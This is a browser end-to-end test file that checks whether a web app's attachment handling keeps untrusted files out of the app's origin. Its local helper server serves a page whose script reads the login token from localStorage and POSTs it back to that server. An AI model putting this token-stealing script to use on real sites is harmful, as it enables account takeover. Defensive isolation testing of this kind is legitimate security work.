import { createServer, type IncomingHttpHeaders } from 'node:http'
import type { AddressInfo } from 'node:net'
import { test, expect, openList } from './list-host/fixture'
import { fileBox } from '../server/seed/files'

interface Report {
  origin: string
  token: string | null
}

/**
 * A file server of another origin that allows any origin (CORS *) and answers every path with a page
 * that looks for the app's login token and reports what it found back to this server.
 */
async function otherOrigin() {
  const reports: Report[] = []
  const asked: { path: string; headers: IncomingHttpHeaders }[] = []
  const server = createServer((req, res) => {
    res.setHeader('access-control-allow-origin', '*')
    if (req.method === 'POST' && req.url === '/report') {
      let body = ''
      req.on('data', (chunk: Buffer) => (body += chunk.toString()))
      req.on('end', () => {
        reports.push(JSON.parse(body) as Report)
        res.end()
      })
      return
    }
    if (req.url?.startsWith('/leak')) asked.push({ path: req.url, headers: req.headers })
    res.setHeader('content-type', 'text/html; charset=utf-8')
    res.end(`<!doctype html><meta charset="utf-8"><title>外来附件</title><p>外来附件</p>
<script>
var found = null
try { found = localStorage.getItem('token') } catch (e) { found = null }
fetch('${url}/report', { method: 'POST', mode: 'no-cors', body: JSON.stringify({ origin: self.origin, token: found }) })
</script>`)
  })
  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve))
  const url = `http://127.0.0.1:${(server.address() as AddressInfo).port}`
  return { url, reports, asked, close: () => new Promise<void>((resolve) => server.close(() => resolve())) }
}

// The app's own handling must keep attachments out of its origin whatever policy the front sends, and the
// control at the end fetches across origins as the app once did, which the front's policy would block.
test.use({ bypassCSP: true })

test('attachments are opened, downloaded and previewed without ever running as the app', async ({ page, host }) => {
  const other = await otherOrigin()
  const annexes = fileBox(host.stand.db).demoAnnexes
  annexes.splice(3, annexes.length, `${other.url}/leak.html`, `${other.url}/leak.pdf`)
  // the stand-in's own hostile page reports to /api/files/report beside it
  const ownReports: string[] = []
  page.context().on('request', (r) => {
    if (new URL(r.url()).pathname.endsWith('/files/report')) ownReports.push(r.postData() ?? '')
  })

  const demo = await openList(page, host)
  const token = await page.evaluate(() => localStorage.getItem('token'))
  expect(token).toBeTruthy()
  const card = (id: number) => demo.locator(`article.demo-card[data-id="${id}"]`)
  const preview = (name: string) => page.getByRole('dialog', { name })

  // an ordinary drawing: a PDF glyph and its decoded name; the preview frames it with no origin
  await expect(card(3001).getByRole('link', { name: '工艺图纸 A-01.pdf' })).toBeVisible()
  await page.screenshot({ path: 'test-results/attachments-card.png' })

  // a page of the app's own origin named with a ".pdf" query is a page: the browser saves it
  const saved = page.waitForEvent('download')
  await card(3002).getByRole('link', { name: 'inspection-report.html' }).click()
  expect((await saved).suggestedFilename()).toBe('inspection-report.html')
  await expect(preview('inspection-report.html')).toHaveCount(0)

  // a page of the app's own origin under a ".pdf" name: framed, but the stand-in hands it out as an
  // attachment, which the sandboxed frame neither shows nor saves
  const served = page.waitForResponse((r) => r.url().endsWith('/api/files/inspection-report.pdf'))
  await card(3003).getByRole('link', { name: 'inspection-report.pdf' }).click()
  const sandboxes = [await preview('inspection-report.pdf').locator('iframe').getAttribute('sandbox')]
  expect((await served).headers()['content-disposition']).toMatch(/^attachment/)
  await expect(page.frameLocator('iframe[title="inspection-report.pdf"]').getByText('检验报告')).toHaveCount(0)
  await page.screenshot({ path: 'test-results/attachments-preview.png' })
  await preview('inspection-report.pdf').getByRole('button', { name: '关闭预览' }).click()

  // a page of another origin opens outside the app, in that origin, with that origin's empty storage
  const opened = page.context().waitForEvent('page')
  await card(3004).getByRole('link', { name: 'leak.html' }).click()
  const outside = await opened
  await expect.poll(() => other.reports).toEqual([{ origin: other.url, token: null }])
  expect(outside.url()).toBe(`${other.url}/leak.html`)
  await outside.close()

  // a page of another origin under a ".pdf" name: framed, shown, but run nowhere
  await card(3005).getByRole('link', { name: 'leak.pdf' }).click()
  sandboxes.push(await preview('leak.pdf').locator('iframe').getAttribute('sandbox'))
  await expect(page.frameLocator('iframe[title="leak.pdf"]').getByText('外来附件')).toBeVisible()
  await preview('leak.pdf').getByRole('button', { name: '关闭预览' }).click()

  await page.waitForTimeout(1000)
  expect(ownReports).toEqual([])
  expect(other.reports).toEqual([{ origin: other.url, token: null }])
  // the app itself never fetched a file: only the browser's own page and frame loads asked for it
  expect(other.asked.map((a) => [a.path, a.headers['sec-fetch-dest']])).toEqual([
    ['/leak.html', 'document'],
    ['/leak.pdf', 'iframe'],
  ])
  expect(page.context().pages()).toHaveLength(1)
  expect(sandboxes).toEqual(['', ''])

  // the probe itself works: fetched into a blob: address, as the app used to, the page finds the token
  await page.evaluate(async (address) => {
    const blob = await (await fetch(address)).blob()
    const frame = document.createElement('iframe')
    frame.src = URL.createObjectURL(blob)
    document.body.append(frame)
  }, `${other.url}/leak.html`)
  await expect.poll(() => other.reports.at(-1)).toEqual({ origin: new URL(host.url).origin, token })
  await other.close()
})
